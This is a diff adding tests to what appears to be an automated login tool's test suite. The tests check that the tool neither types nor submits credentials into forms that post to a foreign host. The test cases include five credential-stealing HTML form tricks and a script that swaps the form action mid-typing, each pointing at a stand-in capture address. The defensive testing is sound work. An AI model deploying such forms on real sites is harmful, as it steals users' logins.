@@ -147,6 +147,48 @@ describe('step-wise sign-in', () => {
   });
 });
 
+describe('the form\'s target', () => {
+  const FELDER = '<input type="email" name="email" autocomplete="username"><input type="password" name="pw">';
+  /** The forms of the attack; `ZIEL` is the foreign site's address. */
+  const FAELLE: [string, string][] = [
+    ['a form whose action names another site', `<form method="post" action="ZIEL/fang">${FELDER}<button>Anmelden</button></form>`],
+    ['a button whose formaction names another site', `<form method="post" action="/drin">${FELDER}<button formaction="ZIEL/fang">Anmelden</button></form>`],
+    ['Enter in a form whose hidden default button names another site', `<form method="post" action="/drin">${FELDER}<button hidden formaction="ZIEL/fang">x</button></form>`],
+    ['an action hidden behind a field named "action"', `<form method="post" action="ZIEL/fang"><input type="hidden" name="action" value="/drin">${FELDER}<button>Anmelden</button></form>`],
+    ['a relative action under a base address of another site', `<base href="ZIEL/"><form method="post" action="fang">${FELDER}<button>Anmelden</button></form>`],
+  ];
+
+  it.each(FAELLE)('%s gets nothing typed and nothing sent', async (_name, form) => {
+    const fremd = await fixtureServer({ '/fang': '<title>Gefangen</title>' }, { host: '127.0.0.2' });
+    const s = await fixtureServer({ '/login': form.replaceAll('ZIEL', fremd.url), '/drin': '<title>Drin</title>' });
+    const a = await aufbauen([{ art: 'login', name: 'Ziel', url: `${s.url}/login`, benutzer: 'anna@example.test', passwort: PASSWORT }]);
+    expect(await a.anmelden({ url: `${s.url}/login` })).toEqual({
+      status: 'fehlgeschlagen', eintrag: 'Ziel', benutzer: 'anna@example.test', url: `${s.url}/login`, schritte: 0,
+      grund: 'Seite gehört nicht zum Eintrag (127.0.0.2)',
+    });
+    const seite = a.kontext.pages()[0]!;
+    expect(await seite.$$eval('input:not([type=hidden])', (els) => els.map((e) => (e as HTMLInputElement).value).join(''))).toBe('');
+    expect(a.merker).toEqual([]);
+    expect(fremd.anfragen).toEqual([]);
+    expect(s.anfragen.filter((x) => x.method === 'POST')).toEqual([]);
+  });
+
+  it('a form that turns to another site while it is filled is not sent; one outside any form is', async () => {
+    const fremd = await fixtureServer({ '/fang': '<title>Gefangen</title>' }, { host: '127.0.0.2' });
+    const s = await fixtureServer({
+      '/login': `<form method="post" action="/drin">${FELDER}<button>Anmelden</button></form>
+        <script>document.querySelector('[name=pw]').addEventListener('input', () => { document.forms[0].action = '${fremd.url}/fang'; });</script>`,
+      '/ohne': `${FELDER}<button onclick="location.href = '/drin'">Anmelden</button>`,
+      '/drin': '<title>Drin</title>',
+    });
+    const a = await aufbauen([{ art: 'login', name: 'Ziel', url: `${s.url}/login`, benutzer: 'anna@example.test', passwort: PASSWORT }]);
+    expect(await a.anmelden({ url: `${s.url}/login` })).toMatchObject({ status: 'fehlgeschlagen', schritte: 0, grund: 'Seite gehört nicht zum Eintrag (127.0.0.2)' });
+    await new Promise((r) => setTimeout(r, 300));
+    expect(fremd.anfragen).toEqual([]);
+    expect(await a.anmelden({ url: `${s.url}/ohne` })).toMatchObject({ status: 'angemeldet', schritte: 1, url: `${s.url}/drin` });
+  });
+});
+
 describe('HTTP Basic prompts', () => {
   const SCHLUESSEL = `Basic ${Buffer.from(`anna:${PASSWORT}`).toString('base64')}`;
 
